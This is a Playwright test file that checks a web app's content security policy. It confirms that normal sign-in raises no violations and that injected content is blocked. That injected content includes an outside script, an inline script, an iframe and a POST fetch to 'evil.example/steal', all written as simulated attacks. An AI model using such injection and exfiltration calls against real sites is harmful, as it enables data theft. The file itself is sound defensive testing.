/*
 * Checks the content security policy of the app from both sides: normal use must cause no
 * violation, and foreign content must be stopped. A listener installed before each test gathers
 * the violations in a list on window, which the tests read back through one helper. A second flag
 * on window is set only by the injected scripts, so its absence shows that none of them ran.
 */
import type { Page } from "@playwright/test";
import { expect, signIn, test } from "./fixtures.ts";

/**
 * The blocked part is not always an address: for an inline script the browser reports the word
 * "inline".
 */
interface Violation {
  directive: string;
  blocked: string;
}

declare global {
  // Both are optional because they do not exist until a script sets them; the tests rely on
  // injectedRan staying undefined.
  interface Window {
    cspViolations?: Violation[];
    injectedRan?: boolean;
  }
}

// Collects every violation from the first byte on, before the page's own scripts run.
test.beforeEach(async ({ page }) => {
  // An init script runs again in every new document, so the list starts empty after each
  // navigation.
  await page.addInitScript(() => {
    window.cspViolations = [];
    document.addEventListener("securitypolicyviolation", (e) => {
      window.cspViolations!.push({ directive: e.effectiveDirective, blocked: e.blockedURI });
    });
  });
});

const violations = (page: Page) => page.evaluate(() => window.cspViolations ?? []);

test("the built app carries its policy and signs in under it without a single violation", async ({
  page,
}) => {
  await signIn(page);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  expect(policy).toContain("default-src 'self'");
  expect(policy).toContain("object-src 'none'");
  // The [^;]* part cannot cross a semicolon, which keeps the match inside the connect-src
  // directive. The three origins must follow each other in exactly this order.
  expect(policy).toMatch(
    /connect-src [^;]*http:\/\/127\.0\.0\.1:8029 ws:\/\/127\.0\.0\.1:8029 http:\/\/127\.0\.0\.1:9099/,
  );
  // Lets late requests go out first, so that a refused one is already in the list when it is read.
  await page.waitForLoadState("networkidle");
  expect(await violations(page)).toEqual([]);
});

test("an injected outside script, inline script, request and frame are blocked", async ({ page }) => {
  await page.goto("/");
  await page.evaluate(() => {
    const outside = document.createElement("script");
    outside.src = "https://evil.example/x.js";
    outside.onload = () => {
      window.injectedRan = true;
    };
    document.body.append(outside);
    const inline = document.createElement("script");
    inline.textContent = "window.injectedRan = true;";
    document.body.append(inline);
    const frame = document.createElement("iframe");
    frame.src = "https://evil.example/frame.html";
    document.body.append(frame);
    // A blocked fetch rejects; the empty catch keeps that from becoming an unhandled rejection in
    // the page.
    void fetch("https://evil.example/steal", { method: "POST", body: "x" }).catch(() => {});
  });
  // The page's policy comes twice, in its meta element and in the server's header (which adds
  // what a meta policy cannot say), so each violation may be reported once for each.
  await expect
    .poll(async () => [...new Set((await violations(page)).map((v) => `${v.directive} ${v.blocked}`))].sort())
    .toEqual([
      "connect-src https://evil.example/steal",
      // A frame is reported by its origin only.
      "frame-src https://evil.example",
      "script-src-elem https://evil.example/x.js",
      "script-src-elem inline",
    ]);
  // Read after the poll, when both scripts have been reported as blocked.
  expect(await page.evaluate(() => window.injectedRan)).toBeUndefined();
});

test("a sandboxed frame of server HTML still shows, without running its scripts", async ({ page }) => {
  await page.goto("/");
  await page.evaluate(() => {
    const frame = document.createElement("iframe");
    // An empty sandbox attribute applies every restriction: scripts do not run, and the frame gets
    // an origin of its own.
    frame.setAttribute("sandbox", "");
    frame.srcdoc = '<p id="shown">Điều khoản</p><script>parent.injectedRan = true;</script>';
    frame.id = "server-html";
    document.body.append(frame);
  });
  // The frame's text is awaited first, so the flag is read after its content has been rendered.
  await expect(page.frameLocator("#server-html").locator("#shown")).toHaveText("Điều khoản");
  expect(await page.evaluate(() => window.injectedRan)).toBeUndefined();
});
